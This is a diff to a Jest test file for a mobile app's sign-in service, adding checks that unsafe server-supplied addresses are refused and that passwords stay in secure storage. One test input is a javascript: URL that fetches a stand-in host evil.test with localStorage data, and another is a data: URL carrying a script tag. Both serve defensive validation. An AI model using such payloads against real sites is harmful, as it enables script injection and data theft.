@@ -6,6 +6,8 @@ import { Constants } from '../../src/app/constants';
 import { Encipher } from '../../src/bridge/encipher';
 import { securePrefs, prefs } from '../../src/bridge/preferences';
 import { deviceValues } from '../../src/bridge/device';
+import { Manager } from '../../src/service/manager';
+import { currentExpeditionSite } from '../../src/service/address_check';
 import { getConfiguration, login, uploadMobilePhone, getExpeditionAddress } from '../../src/service/user_service';
 import { loginResultFromJson, userFromJson, userToJson } from '../../src/model/user';
 import { SystemConfigurationEntity } from '../../src/model/system_configuration_entity';
@@ -136,6 +138,25 @@ describe('calls of the sign-in', () => {
     region.server.script('/mobile/config/getSqdcUrl', () => ({ code: 0, message: 'ok' }));
     await expect(getExpeditionAddress()).rejects.toBeInstanceOf(Error);
   });
+
+  test.each([
+    ['a script address', 'javascript:fetch("//evil.test/"+localStorage.length)', true],
+    ['a data address', 'data:text/html,<script>1</script>', true],
+    ['plain HTTP in a production build', 'http://pt.example.cn/cc', false],
+    ['an address with credentials', 'https://u:p@pt.example.cn/cc', true],
+  ])('a pre-trial address that is %s is refused and no site is remembered', async (_n, path, plainHttp) => {
+    expect(await getExpeditionAddress()).toBe(`${region.server.origin}/cc`);
+    expect(currentExpeditionSite()).toBe(`${region.server.origin}/cc`);
+    const was = Manager.plainHttpAllowed;
+    Manager.plainHttpAllowed = plainHttp;
+    try {
+      region.server.script('/mobile/config/getSqdcUrl', () => ({ code: 0, message: 'ok', data: { path } }));
+      await expect(getExpeditionAddress()).rejects.toBeInstanceOf(Error);
+      expect(currentExpeditionSite()).toBeNull();
+    } finally {
+      Manager.plainHttpAllowed = was;
+    }
+  });
 });
 
 describe('device values, heartbeat settings and remembered values', () => {
@@ -159,9 +180,10 @@ describe('device values, heartbeat settings and remembered values', () => {
   });
 
   test.each([
-    ['box on', true, 'demo', 'Demo@2026'],
-    ['box off keeps the earlier values', false, 'old', 'old-pw'],
-  ])('remembered values, %s', async (_n, box, username, password) => {
+    ['box on: the passwords as typed, blanks included', true, 'demo', 'Demo@2026 ', 'Demo@2026 ', false],
+    ['box off: the earlier account stays, no password does', false, 'old', null, null, false],
+    ['box on, the same password as the pre-trial one', true, 'demo', 'Demo@2026', 'Demo@2026', true],
+  ])('remembered values, %s', async (_n, box, username, password, expedition, same) => {
     await prefs.setString(Constants.keyPrefsUsername, 'old');
     await securePrefs.set(Constants.keyPrefsPassword, 'old-pw');
     await prefs.setString(Constants.keyExpeditionUsername, 'demo');
@@ -170,13 +192,14 @@ describe('device values, heartbeat settings and remembered values', () => {
     const state = initState();
     state.groupController.text = ' DEMO ';
     state.usernameController.text = ' demo';
-    state.passwordController.text = 'Demo@2026 ';
+    state.passwordController.text = password ?? 'Demo@2026 ';
     state.saveUsernamePassword = box;
     await saveFormFieldValues({ state });
     expect(await prefs.getString(Constants.keyPrefsOrgName)).toBe('DEMO');
     expect(await prefs.getString(Constants.keyPrefsUsername)).toBe(username);
     expect(await securePrefs.get(Constants.keyPrefsPassword)).toBe(password);
-    expect(await prefs.getBool(Constants.keyExpeditionSame)).toBe(true);
+    expect(await securePrefs.get(Constants.keyExpeditionPassword)).toBe(expedition);
+    expect(await prefs.getBool(Constants.keyExpeditionSame)).toBe(same);
     expect(await prefs.getString(Constants.keyPrefsAuthority)).toBe('');
     // Passwords never reach the plain store.
     expect([...region.prefs.map.values()].join()).not.toContain('Demo@2026');
